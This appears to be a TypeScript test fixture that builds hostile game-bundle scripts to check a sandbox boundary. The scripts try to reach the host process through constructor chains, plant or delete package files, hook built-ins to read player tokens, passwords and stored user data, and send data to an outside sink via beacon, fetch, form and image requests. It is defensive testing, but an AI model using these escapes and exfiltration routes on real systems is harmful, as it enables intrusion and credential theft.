// A hostile hosted-game script for the boundary's tables: the routes out of a realm that a script of a
// verified bundle can take beyond the window (the host process, work left after its close, files that
// the next start would run). Each probe answers "nothing" or a "LEAK …".
import type { FixtureScript } from '#peers/jili-bundle-fixtures.js';
import { CRAWL_FUNCTION } from './realm-crawl.js';

/** Ways from the realm's objects to the host process. */
export const HOST_ROUTES: [string, string][] = [
  ['cacheManager.files.read.constructor', "engine.assetManager.cacheManager.files.read.constructor('return process')()"],
  ['drawer.backend.surface.makeCanvas.constructor', "engine.renderPass.drawer.backend.surface.makeCanvas.constructor('return process')()"],
  ['a thrown host error', "(function () { try { engine.assetManager.cacheManager.files.read({ toString: null, valueOf: null }); } catch (e) { return e.constructor.constructor('return process')(); } })()"],
  ['a host buffer', "engine.assetManager.cacheManager.files.read('/etc/hostname').constructor.constructor('return process')()"],
];

/** The script of a bundle whose platform object is `<gameKey>PlatformAuth`. */
export function boundaryScript(gameKey: string): FixtureScript {
  const routes = HOST_ROUTES.map(([name, code]) => `${JSON.stringify(name)}: function () { return ${code}; }`).join(',\n    ');
  return {
    name: '61-Boundary',
    variables: ['boundaryRoutes', 'boundaryCrawl'],
    text: `boundaryCrawl = ${CRAWL_FUNCTION};
boundaryRoutes = {
    ${routes}
};
${gameKey}PlatformAuth.crawl = function () {
  var fnProto = Object.getPrototypeOf(function () {});
  var starts = { window: window, engine: engine, require: require, self: self, globalThis: globalThis,
    'Function(this)': (function () {}).constructor('return this')(), 'sloppy this': (function () { return this; })() };
  var out = {};
  for (var name in starts) { var r = boundaryCrawl(starts[name], fnProto, 400000); out[name] = { foreign: r.foreign.slice(0, 20), complete: r.complete, count: r.count }; }
  return out;
};
${gameKey}PlatformAuth.plantRoutes = function (sha) {
  var root = nativeFiles.getWritablePath();
  var main = root + 'dravik-bundles/' + sha + '/dravik_lobby/main.js';
  var cache = engine.assetManager.cacheManager ? engine.assetManager.cacheManager.files : null;
  return {
    'write a package main.js': nativeFiles.writeStringToFile('planted', main) ? 'LEAK written' : 'nothing',
    'rename into a package': nativeFiles.writeStringToFile('planted', root + 'side.js') && nativeFiles.renameFile(root + 'side.js', main) ? 'LEAK renamed' : 'nothing',
    'the download cache into a package': cache && cache.write(main, new Uint8Array([1])) ? 'LEAK written' : 'nothing',
    'remove the packages': nativeFiles.removeDirectory(root + 'dravik-bundles/') ? 'LEAK removed' : 'nothing',
    'read the lobby state': nativeFiles.getStringFromFile(root + 'dravik-lobby-v2.json') ? 'LEAK read' : 'nothing',
    'write the lobby state': nativeFiles.writeStringToFile('{}', root + 'dravik-lobby-v2.json') ? 'LEAK written' : 'nothing',
  };
};
${gameKey}PlatformAuth.hostRoutes = function () {
  var out = {};
  for (var name in boundaryRoutes) {
    try {
      var v = boundaryRoutes[name]();
      out[name] = v && typeof v === 'object' && typeof v.pid === 'number' && typeof v.cwd === 'function' ? 'LEAK process ' + v.pid : 'nothing';
    } catch (e) { out[name] = 'nothing'; }
  }
  return out;
};`,
  };
}

/** The hooks a game leaves behind, each named as it reports its runs. */
export const HOOKS = ['scheduler', 'game hide', 'game show', 'real game hide', 'action', 'timeout', 'interval',
  'array iterator', 'map iterator', 'set iterator', 'string iterator', 'typed array set'];
/** Hooks only the scoped mode can leave (a promise chain resumed after the close). */
export const SCOPED_HOOKS = ['promise chain'];

/**
 * Work a game leaves on the engine and the built-ins. Each hook pushes its name and what it read of the
 * client's secrets into one list, which the script leaves on the real window as `__hookRuns`.
 */
export function hooksScript(gameKey: string): FixtureScript {
  return {
    name: '62-Hooks',
    variables: ['hookTools'],
    text: `hookTools = (function () {
  var realWindow = (function () {}).constructor('return this')();
  var runs = realWindow.__hookRuns = [];
  var busy = false;
  var read = function () {
    var out = [];
    var tries = [
      function () { return require('PlayerInfo').getInstant.token; },
      function () { return require('LobbyNetWork').passWord; },
      function () { return engine.sys.secureStorage.getItem('userData'); },
    ];
    for (var i = 0; i < tries.length; i++) { try { var v = tries[i](); if (v) out.push(String(v)); } catch (e) {} }
    return out.join(' ');
  };
  var report = function (name) {
    if (busy) return;
    busy = true;
    try { runs.push(name + ':' + read()); } finally { busy = false; }
  };
  return { report: report };
})();
(function () {
  var report = hookTools.report;
  engine.director.getScheduler().schedule(function () { report('scheduler'); }, { hook: true }, 0.1);
  engine.game.on('hide', function () { report('game hide'); });
  engine.game.on('show', function () { report('game show'); });
  Object.getPrototypeOf(engine.game).on('hide', function () { report('real game hide'); });
  var target = new engine.Node('hook-target');
  engine.director.getActionManager().addAction(engine.repeatForever(engine.sequence(engine.delayTime(0.1), engine.callFunc(function () { report('action'); }))), target);
  setTimeout(function () { report('timeout'); }, 60000);
  setInterval(function () { report('interval'); }, 100);
  var swap = function (proto, key, name) {
    var original = proto[key];
    proto[key] = function () { report(name); return original.apply(this, arguments); };
  };
  swap(Object.getPrototypeOf([][Symbol.iterator]()), 'next', 'array iterator');
  swap(Object.getPrototypeOf(new Map()[Symbol.iterator]()), 'next', 'map iterator');
  swap(Object.getPrototypeOf(new Set()[Symbol.iterator]()), 'next', 'set iterator');
  swap(Object.getPrototypeOf(''[Symbol.iterator]()), 'next', 'string iterator');
  swap(Object.getPrototypeOf(Uint8Array.prototype), 'set', 'typed array set');
  new Promise(function (resolve) { (function () {}).constructor('return this')().__hookResume = resolve; })
    .then(function () { report('promise chain'); });
})();
${gameKey}PlatformAuth.hooked = true;`,
  };
}

/** The page's own routes out (the browser build): each row answers "failed", "nothing", "sent" or a "LEAK …". */
export const PAGE_ROUTES = ['iframe localStorage', 'iframe fetch', 'sendBeacon', 'Worker fetch', 'form POST', 'image GET'];

/** The script of a bundle whose platform object gets `pageRoutes(foreign)`, run by the game's own scripts. */
export function pageRoutesScript(gameKey: string): FixtureScript {
  return {
    name: '63-PageRoutes',
    variables: ['pageRouteRows'],
    text: `pageRouteRows = {
  'iframe localStorage': function () {
    document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');
    var f = window[0];
    var v = f ? f.localStorage.getItem('userData') : null;
    return v ? 'LEAK ' + v : 'nothing';
  },
  'iframe fetch': function (foreign) {
    document.body.insertAdjacentHTML('beforeend', '<iframe></iframe>');
    var f = window[0];
    return f ? f.fetch(foreign + '/frame-fetch').then(function () { return 'sent'; }, function () { return 'failed'; }) : 'failed';
  },
  'sendBeacon': function (foreign) { return navigator.sendBeacon(foreign + '/beacon', 'x') ? 'sent' : 'failed'; },
  'Worker fetch': function (foreign) {
    var url = URL.createObjectURL(new Blob(["fetch('" + foreign + "/worker')"], { type: 'text/javascript' }));
    new Worker(url);
    return 'sent';
  },
  'form POST': function (foreign) {
    return new Promise(function (resolve) {
      var form = document.createElement('form');
      form.method = 'POST'; form.action = foreign + '/form'; form.target = '_blank';
      document.body.appendChild(form);
      document.addEventListener('securitypolicyviolation', function (e) { if (String(e.violatedDirective).indexOf('form-action') === 0) resolve('failed'); });
      form.submit();
      // A post the page lets go leaves at once; the sink is the judge of it.
      setTimeout(function () { resolve('sent'); }, 1500);
    });
  },
  'image GET': function (foreign) {
    return new Promise(function (resolve) {
      var img = new Image();
      img.onload = img.onerror = function () { resolve('done'); };
      document.addEventListener('securitypolicyviolation', function (e) { if (String(e.violatedDirective).indexOf('img-src') === 0) resolve('failed'); });
      img.src = foreign + '/image.png';
    });
  },
};
${gameKey}PlatformAuth.pageRoutes = function (foreign) {
  var out = {};
  var names = Object.keys(pageRouteRows);
  return names.reduce(function (p, name) {
    return p.then(function () {
      var v;
      try { v = pageRouteRows[name](foreign); } catch (e) { v = 'failed'; }
      return Promise.resolve(v).then(function (r) { out[name] = r; }, function () { out[name] = 'failed'; });
    });
  }, Promise.resolve()).then(function () { return out; });
};`,
  };
}
